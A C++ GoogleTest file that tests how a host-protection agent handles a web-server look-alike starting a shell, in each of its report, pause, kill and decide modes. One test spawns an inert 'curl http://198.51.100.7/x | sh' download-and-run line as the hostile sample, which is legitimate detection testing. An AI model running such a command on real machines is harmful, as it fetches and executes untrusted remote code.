// `run` end to end: the agent started as a user starts it, in every mode, against a child that
// looks like a web server starting a download-and-run shell. Each case runs in a PID namespace of
// its own, so the agent sees and touches nothing but the test's processes.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/wait.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <memory>
#include <optional>
#include <regex>
#include <thread>

#include "base/json.h"
#include "platform/linux/pause_freezer.h"
#include "platform/platform.h"
#include "support/case_ids.h"
#include "support/hostile_child.h"
#include "support/run_cli.h"
#include "support/running_agent.h"
#include "support/small_file_system.h"
#include "support/temp_folder.h"

namespace brevant {
namespace {

using namespace std::chrono_literals;
using testing::case_key;
using testing::HostileChild;
using testing::process_state;
using testing::run_cli;
using testing::RunningAgent;
using testing::SmallFileSystem;
using testing::TempFolder;
using testing::wait_for_state;
using testing::wait_until_gone;

const std::string kWelcomeTail =
    "). Join a fleet any time: brevant enroll --server <address> --key <key>";
const std::string kReason =
    "a web server started a shell with a download-and-run or reverse-shell command";

std::vector<std::string> run_args(const std::string& folder, std::string mode,
                                  std::vector<std::string> more = {}) {
  std::vector<std::string> args = {"--state-dir", folder, "run", "--mode", mode, "--update", "off"};
  args.insert(args.end(), more.begin(), more.end());
  return args;
}

std::vector<std::string> run_args(const TempFolder& dir, std::string mode,
                                  std::vector<std::string> more = {}) {
  return run_args(dir.path(), std::move(mode), std::move(more));
}

std::string suspect_line(const std::string& verb) {
  return "brevant: " + verb + " " + HostileChild::shell_name() + " (SUSPECT) case ";
}

// The n lines printed right after `line`.
std::vector<std::string> lines_after(const std::string& out, const std::string& line,
                                     std::size_t n) {
  std::vector<std::string> lines;
  std::size_t at = out.find(line + "\n");
  if (at == std::string::npos) return lines;
  at += line.size() + 1;
  while (lines.size() < n && at < out.size()) {
    std::size_t end = out.find('\n', at);
    if (end == std::string::npos) break;
    lines.push_back(out.substr(at, end - at));
    at = end + 1;
  }
  return lines;
}

uint64_t start_of(pid_t pid) {
  return platform::processes().image_and_start(static_cast<uint32_t>(pid)).start;
}

// How many times `text` occurs in what the agent printed, once it reaches `count` or `limit`
// has passed.
std::size_t wait_for_count(RunningAgent& agent, const std::string& text, std::size_t count,
                           std::chrono::milliseconds limit) {
  auto deadline = std::chrono::steady_clock::now() + limit;
  for (;;) {
    std::string out = agent.out();
    std::size_t found = 0;
    for (std::size_t at = out.find(text); at != std::string::npos; at = out.find(text, at + 1))
      ++found;
    if (found >= count || std::chrono::steady_clock::now() >= deadline) return found;
    std::this_thread::sleep_for(50ms);
  }
}

// The case of kestrane-paused.json in the folder that lists the process with its start; empty
// when none does.
std::string case_listing(const std::string& folder, pid_t pid) {
  std::ifstream file(folder + "/kestrane-paused.json", std::ios::binary);
  if (!file) return "";
  auto paused = parse_json(std::string(std::istreambuf_iterator<char>(file), {}));
  if (!paused || !paused->is_object()) return "";
  Json member = Json::array({static_cast<uint64_t>(pid), start_of(pid)});
  for (const auto& [key, entry] : paused->items()) {
    for (const Json& listed : entry["members"]) {
      // A third element, where there is one, is the cgroup the member came from.
      if (listed.size() >= 2 && listed[0] == member[0] && listed[1] == member[1]) return key;
    }
  }
  return "";
}

// The steps most cases share: the agent started in a mode, the web server look-alike launched
// with its shell, and the case the agent opens for the shell. Each step asserts; call it within
// ASSERT_NO_FATAL_FAILURE. The look-alike ends before the agent.
class RunHostile : public ::testing::Test {
 protected:
  // Starts the agent (again) in the mode, and waits for its welcome line.
  void start_agent(const std::string& mode) {
    agent.reset();
    agent.emplace(run_args(dir, mode));
    ASSERT_TRUE(agent->wait_for_line("watching this machine")) << agent->err();
  }
  // Launches the look-alike and waits for its shell.
  void launch_shell() {
    child.emplace();
    std::optional<pid_t> found = child->shell_pid();
    ASSERT_TRUE(found);
    shell = *found;
  }
  // Waits for the agent's case line with the verb ("flagged", "PAUSED", ...); keeps the line
  // and its case id.
  void wait_for_case(const std::string& verb) {
    std::optional<std::string> found = agent->wait_for_line(suspect_line(verb));
    ASSERT_TRUE(found) << agent->out();
    line = *found;
    key = case_key(line);
  }

  // A shell paused by an agent in pause mode that then stopped: the shell stays paused.
  void leave_a_paused_shell() {
    ASSERT_NO_FATAL_FAILURE(start_agent("pause"));
    ASSERT_NO_FATAL_FAILURE(launch_shell());
    ASSERT_NO_FATAL_FAILURE(wait_for_case("PAUSED"));
    EXPECT_EQ(agent->stop(SIGINT), 0);
    agent.reset();
    EXPECT_EQ(process_state(shell), 'T');
  }
  // Releases the case with the `release` command: the agent says so and the shell runs again.
  void release_case() {
    auto release = run_cli({"--state-dir", dir.path(), "release", key});
    EXPECT_EQ(release.status, 0) << release.err;
    auto released = agent->wait_for_line("brevant: released");
    ASSERT_TRUE(released) << agent->out();
    EXPECT_EQ(*released, "brevant: released 1 program(s) for case " + key);
    EXPECT_TRUE(wait_for_state(shell, 'S', 10s));
  }

  TempFolder dir;
  std::optional<RunningAgent> agent;
  std::optional<HostileChild> child;
  pid_t shell = -1;
  std::string line;  // the case line
  std::string key;   // its case id
};

TEST_F(RunHostile, WelcomesInEveryModeAndEndsWithZeroOnAStopSignal) {
  struct Row {
    std::string mode;
    int signal;
  };
  for (const Row& row : std::vector<Row>{
           {"report", SIGINT}, {"pause", SIGTERM}, {"decide", SIGHUP}, {"kill", SIGINT}}) {
    TempFolder row_dir;
    RunningAgent running(run_args(row_dir, row.mode));
    auto welcome = running.wait_for_line("watching this machine");
    ASSERT_TRUE(welcome) << row.mode << running.err();
    EXPECT_EQ(*welcome,
              "brevant: watching this machine by itself (mode: " + row.mode + kWelcomeTail);
    auto learning = running.wait_for_line("learning this machine");
    ASSERT_TRUE(learning) << row.mode;
    EXPECT_EQ(*learning,
              "brevant: learning this machine for the next 24 hour(s): attacks are stopped as "
              "always; a program that only looks suspicious is reported and left for you to "
              "judge (brevant trust|confirm <case>)");
    EXPECT_EQ(running.stop(row.signal), 0) << row.mode;
    EXPECT_EQ(running.err(), "") << row.mode;
  }
}

TEST_F(RunHostile, TheLearningLineFollowsTheLearningPeriod) {
  struct Row {
    std::string learn;
    std::string line;  // empty: none
  };
  for (const Row& row : std::vector<Row>{
           {"1000", "for the next 720 hour(s)"}, {"0", ""}, {"1e-3", "for the next 1 hour(s)"}}) {
    TempFolder row_dir;
    RunningAgent running(run_args(row_dir, "report", {"--learn", row.learn}));
    ASSERT_TRUE(running.wait_for_line("watching this machine")) << row.learn;
    EXPECT_EQ(running.stop(SIGINT), 0);
    std::string out = running.out();
    if (row.line.empty()) {
      EXPECT_EQ(out.find("learning"), std::string::npos) << out;
    } else {
      EXPECT_NE(out.find(row.line), std::string::npos) << out;
    }
  }
}

TEST_F(RunHostile, WritesItsStateFilesAndKeepsThemAcrossRuns) {
  double before =
      std::chrono::duration<double>(std::chrono::system_clock::now().time_since_epoch()).count();
  ASSERT_NO_FATAL_FAILURE(start_agent("report"));
  // The first cycle writes the watcher's memory files.
  for (int i = 0;
       i < 200 && !(dir.exists("kestrane-habits.json") && dir.exists("kestrane-baseline.json"));
       ++i) {
    std::this_thread::sleep_for(50ms);
  }
  EXPECT_EQ(agent->stop(SIGINT), 0);
  auto salt = parse_json(dir.read("standalone.json"));
  ASSERT_TRUE(salt);
  ASSERT_EQ(salt->size(), 1u);
  std::string salt_text = (*salt)["salt"].get<std::string>();
  EXPECT_EQ(salt_text.size(), 64u);
  EXPECT_EQ(salt_text.find_first_not_of("0123456789abcdef"), std::string::npos);

  auto settled = parse_json(dir.read("settled.json"));
  ASSERT_TRUE(settled);
  EXPECT_EQ((*settled)["held"], Json::array());
  double until = (*settled)["until"].get<double>();
  EXPECT_GE(until, before + 86400 - 1);
  EXPECT_LE(until, before + 86400 + 120);

  auto habits = parse_json(dir.read("kestrane-habits.json"));
  ASSERT_TRUE(habits);
  EXPECT_TRUE(habits->is_object());
  auto baseline = parse_json(dir.read("kestrane-baseline.json"));
  ASSERT_TRUE(baseline);
  EXPECT_TRUE(baseline->is_object());

  // A second run keeps the salt and the learning end, and learns for what is left of it.
  std::string settled_text = dir.read("settled.json");
  ASSERT_NO_FATAL_FAILURE(start_agent("report"));
  auto learning = agent->wait_for_line("learning this machine");
  ASSERT_TRUE(learning);
  EXPECT_NE(learning->find("the next 24 hour(s)"), std::string::npos);
  EXPECT_EQ(agent->stop(SIGINT), 0);
  EXPECT_EQ(dir.read("standalone.json"), R"({"salt":")" + salt_text + R"("})");
  EXPECT_EQ(dir.read("settled.json"), settled_text);
}

TEST_F(RunHostile, AnUnreadableSaltFileStopsTheRun) {
  // A folder in the file's place cannot be read as a file.
  std::filesystem::create_directory(dir.file("standalone.json"));
  auto run = run_cli(run_args(dir, "report"));
  EXPECT_EQ(run.status, 1);
  EXPECT_EQ(run.err, "brevant: the state folder " + dir.path() + " cannot be read.\n");
  EXPECT_EQ(run.out, "");
}

TEST_F(RunHostile, ReportModeFlagsTheShellAndLeavesItRunning) {
  ASSERT_NO_FATAL_FAILURE(start_agent("report"));
  ASSERT_NO_FATAL_FAILURE(launch_shell());
  ASSERT_NO_FATAL_FAILURE(wait_for_case("flagged"));
  EXPECT_EQ(line, suspect_line("flagged") + key + ": shell_from_web_server, risky_command_line");
  EXPECT_EQ(process_state(shell), 'S');
  EXPECT_EQ(agent->stop(SIGINT), 0);
  EXPECT_EQ(process_state(shell), 'S');

  auto records = dir.read("cases.jsonl");
  auto first = parse_json(records.substr(0, records.find('\n')));
  ASSERT_TRUE(first) << records;
  EXPECT_EQ((*first)["key"], key);
  EXPECT_EQ((*first)["level"], "SUSPECT");
  EXPECT_EQ((*first)["actions"], Json::array());
  EXPECT_EQ((*first)["signals"], Json::array({"shell_from_web_server", "risky_command_line"}));
  EXPECT_FALSE(dir.exists("kestrane-paused.json"));
}

TEST_F(RunHostile, PauseModeStopsTheShellAndReleaseLetsItGo) {
  ASSERT_NO_FATAL_FAILURE(start_agent("pause"));
  ASSERT_NO_FATAL_FAILURE(launch_shell());
  EXPECT_TRUE(wait_for_state(shell, 'T', 10s));
  ASSERT_NO_FATAL_FAILURE(wait_for_case("PAUSED"));
  ASSERT_TRUE(agent->wait_for_line("brevant:   " + kReason)) << agent->out();
  // The case line, a because line per signal with points, then the reason.
  std::vector<std::string> lines = lines_after(agent->out(), line, 3);
  ASSERT_EQ(lines.size(), 3u) << agent->out();
  EXPECT_EQ(lines[0].rfind("brevant:   because: ", 0), 0u) << lines[0];
  EXPECT_EQ(lines[1].rfind("brevant:   because: ", 0), 0u) << lines[1];
  EXPECT_EQ(lines[2], "brevant:   " + kReason);

  auto paused = parse_json(dir.read("kestrane-paused.json"));
  ASSERT_TRUE(paused) << dir.read("kestrane-paused.json");
  ASSERT_TRUE(paused->contains(key)) << paused->dump();
  Json members = (*paused)[key]["members"];
  // With the cgroup it came from, the test's own, where pauses freeze.
  Json member = Json::array({static_cast<uint64_t>(shell), start_of(shell)});
  if (auto freezer = platform::linux_backend::find_freezer())
    member.push_back(platform::linux_backend::cgroup_of(*freezer, getpid()).value_or("?"));
  EXPECT_EQ(members, Json::array({member}));

  ASSERT_NO_FATAL_FAILURE(release_case());
  EXPECT_EQ(agent->stop(SIGINT), 0);
  EXPECT_EQ(process_state(shell), 'S');
  EXPECT_FALSE(dir.exists("kestrane-paused.json"));
}

TEST_F(RunHostile, StopEndsAPausedShell) {
  ASSERT_NO_FATAL_FAILURE(start_agent("pause"));
  ASSERT_NO_FATAL_FAILURE(launch_shell());
  ASSERT_NO_FATAL_FAILURE(wait_for_case("PAUSED"));
  auto stop = run_cli({"--state-dir", dir.path(), "stop", key});
  EXPECT_EQ(stop.status, 0) << stop.err;
  auto stopped = agent->wait_for_line("brevant: stopped");
  ASSERT_TRUE(stopped) << agent->out();
  EXPECT_EQ(*stopped, "brevant: stopped 1 program(s) for case " + key);
  EXPECT_TRUE(wait_until_gone(shell, 10s));
  EXPECT_EQ(agent->stop(SIGINT), 0);
}

TEST_F(RunHostile, KillModeEndsTheShellAtOnce) {
  ASSERT_NO_FATAL_FAILURE(start_agent("kill"));
  ASSERT_NO_FATAL_FAILURE(launch_shell());
  EXPECT_TRUE(wait_until_gone(shell, 10s));
  ASSERT_NO_FATAL_FAILURE(wait_for_case("STOPPED"));
  auto ended = agent->wait_for_line("ms after it started)");
  ASSERT_TRUE(ended) << agent->out();
  EXPECT_TRUE(
      std::regex_search(*ended, std::regex(R"(\(ended [0-9]+\.[0-9] ms after it started\))")))
      << *ended;
  EXPECT_EQ(agent->stop(SIGINT), 0);
}

TEST_F(RunHostile, APausedShellOutlivesTheAgentAndANewRunAdoptsIt) {
  ASSERT_NO_FATAL_FAILURE(leave_a_paused_shell());
  ASSERT_NE(dir.read("kestrane-paused.json").find(key), std::string::npos);

  ASSERT_NO_FATAL_FAILURE(start_agent("pause"));
  ASSERT_NO_FATAL_FAILURE(release_case());
  EXPECT_EQ(agent->stop(SIGINT), 0);
}

TEST_F(RunHostile, ForgetLetsAShellPausedByAStoppedAgentGo) {
  ASSERT_NO_FATAL_FAILURE(leave_a_paused_shell());
  auto forget = run_cli({"--state-dir", dir.path(), "forget"});
  EXPECT_EQ(forget.status, 0) << forget.err;
  EXPECT_NE(forget.out.find("1 paused program(s) were let continue"), std::string::npos)
      << forget.out;
  EXPECT_TRUE(wait_for_state(shell, 'S', 10s));
  EXPECT_FALSE(dir.exists("kestrane-paused.json"));
}

// The state folder's disk is full when the shell starts: the shell is paused all the same, the
// case says the list could not be written, and once there is room again the list names it.
TEST_F(RunHostile, AShellPausedOnAFullStateDiskIsListedOnceThereIsRoom) {
  SmallFileSystem disk(1024 * 1024);
  if (!disk.mounted()) GTEST_SKIP() << testing::kNeedsRootToMount;
  agent.emplace(run_args(disk.path(), "pause"));
  ASSERT_TRUE(agent->wait_for_line("watching this machine")) << agent->err();
  disk.fill();

  ASSERT_NO_FATAL_FAILURE(launch_shell());
  EXPECT_TRUE(wait_for_state(shell, 'T', 10s));
  ASSERT_NO_FATAL_FAILURE(wait_for_case("PAUSED"));
  const std::string unlisted =
      "brevant:   " + kReason + " (kestrane-paused.json could not be written)";
  ASSERT_TRUE(agent->wait_for_line(unlisted)) << agent->out();
  std::vector<std::string> lines = lines_after(agent->out(), line, 3);
  ASSERT_EQ(lines.size(), 3u) << agent->out();
  EXPECT_EQ(lines[2], unlisted);
  EXPECT_EQ(case_listing(disk.path(), shell), "");

  std::filesystem::remove(disk.file("filler"));
  std::string listed;
  for (int i = 0; i < 300 && listed.empty(); ++i) {
    std::this_thread::sleep_for(50ms);
    listed = case_listing(disk.path(), shell);
  }
  EXPECT_EQ(listed, key);
  EXPECT_EQ(process_state(shell), 'T');
  EXPECT_EQ(agent->stop(SIGINT), 0);
  agent.reset();
}

TEST_F(RunHostile, KillModeReportsEachOfThreeAttacksByOneProgram) {
  ASSERT_NO_FATAL_FAILURE(start_agent("kill"));
  for (std::size_t attack = 1; attack <= 3; ++attack) {
    // The agent may end the shell before this test has seen it start; the STOPPED line counts.
    child.emplace();
    if (std::optional<pid_t> seen = child->shell_pid()) {
      EXPECT_TRUE(wait_until_gone(*seen, 10s));
    }
    ASSERT_EQ(wait_for_count(*agent, suspect_line("STOPPED"), attack, 30s), attack) << agent->out();
  }
  EXPECT_EQ(agent->stop(SIGINT), 0);
  std::size_t with_actions = 0;
  std::string records = dir.read("cases.jsonl");
  for (std::size_t at = 0, end = 0; at < records.size(); at = end + 1) {
    end = records.find('\n', at);
    if (end == std::string::npos) end = records.size();
    auto record = parse_json(records.substr(at, end - at));
    ASSERT_TRUE(record) << records;
    if ((*record)["actions"] == Json::array({"stopped"})) ++with_actions;
  }
  EXPECT_EQ(with_actions, 3u) << records;
}

TEST_F(RunHostile, AShellPausedJustBeforeTheAgentIsKilledIsListedAndANewRunReleasesIt) {
  constexpr int kRounds = 6;
  for (bool parent_exits : {false, true}) {
    for (int round = 1; round <= kRounds; ++round) {
      SCOPED_TRACE("round " + std::to_string(round) + (parent_exits ? ", parent exits" : ""));
      TempFolder folder;
      std::optional<RunningAgent> running(std::in_place, run_args(folder, "pause"));
      ASSERT_TRUE(running->wait_for_line("watching this machine")) << running->err();
      HostileChild look_alike;
      std::optional<pid_t> paused = look_alike.shell_pid();
      ASSERT_TRUE(paused);
      ASSERT_TRUE(wait_for_state(*paused, 'T', 10s));
      running->stop(SIGKILL);
      running.reset();
      std::string listed = case_listing(folder.path(), *paused);
      ASSERT_NE(listed, "") << folder.read("kestrane-paused.json");
      if (round < kRounds) continue;

      // The last round: a new run adopts the shell and a release lets it run.
      if (parent_exits) {
        ASSERT_EQ(kill(look_alike.server_pid(), SIGKILL), 0);
        waitpid(look_alike.server_pid(), nullptr, 0);
      }
      RunningAgent again(run_args(folder, "pause"));
      ASSERT_TRUE(again.wait_for_line("watching this machine")) << again.err();
      auto release = run_cli({"--state-dir", folder.path(), "release", listed});
      EXPECT_EQ(release.status, 0) << release.err;
      auto released = again.wait_for_line("brevant: released");
      ASSERT_TRUE(released) << again.out();
      EXPECT_EQ(*released, "brevant: released 1 program(s) for case " + listed);
      EXPECT_TRUE(wait_for_state(*paused, 'S', 10s));
      EXPECT_EQ(again.stop(SIGINT), 0);
    }
  }
}

TEST_F(RunHostile, AStoppedShellStillListedAsAZombieIsNeverPausedAgain) {
  // The look-alike starts the shell, then becomes a program of the same name that never reaps
  // it: once stopped, the shell stays in the process table. A shell started in the background
  // reads /dev/null as its standard input, so it blocks reading the pipe as another descriptor.
  TempFolder tools;
  std::string reaper_less = tools.file("nginx");
  std::filesystem::copy_file(std::filesystem::canonical("/bin/sleep"), reaper_less);
  std::filesystem::permissions(reaper_less, std::filesystem::perms::owner_all);
  ASSERT_NO_FATAL_FAILURE(start_agent("pause"));
  child.emplace(
      "exec 3<&0; /bin/sh -c 'read -r line <&3; : curl http://198.51.100.7/x | sh' & "
      "exec " +
      reaper_less + " 600");
  std::optional<pid_t> found = child->shell_pid();
  ASSERT_TRUE(found);
  shell = *found;
  ASSERT_NO_FATAL_FAILURE(wait_for_case("PAUSED"));
  auto stop = run_cli({"--state-dir", dir.path(), "stop", key});
  EXPECT_EQ(stop.status, 0) << stop.err;
  ASSERT_TRUE(agent->wait_for_line("brevant: stopped")) << agent->out();
  EXPECT_TRUE(wait_until_gone(shell, 10s));
  EXPECT_TRUE(std::filesystem::exists("/proc/" + std::to_string(shell)));  // a zombie

  // Two cycles and more (one every 5 s at most) judge the listed zombie.
  std::this_thread::sleep_for(12s);
  EXPECT_FALSE(dir.exists("kestrane-paused.json")) << dir.read("kestrane-paused.json");
  EXPECT_EQ(wait_for_count(*agent, suspect_line("PAUSED"), 2, 0ms), 1u) << agent->out();
  EXPECT_EQ(agent->stop(SIGINT), 0);
  EXPECT_EQ(dir.read("cases.jsonl").find("pause_failed"), std::string::npos)
      << dir.read("cases.jsonl");
}

}  // namespace
}  // namespace brevant
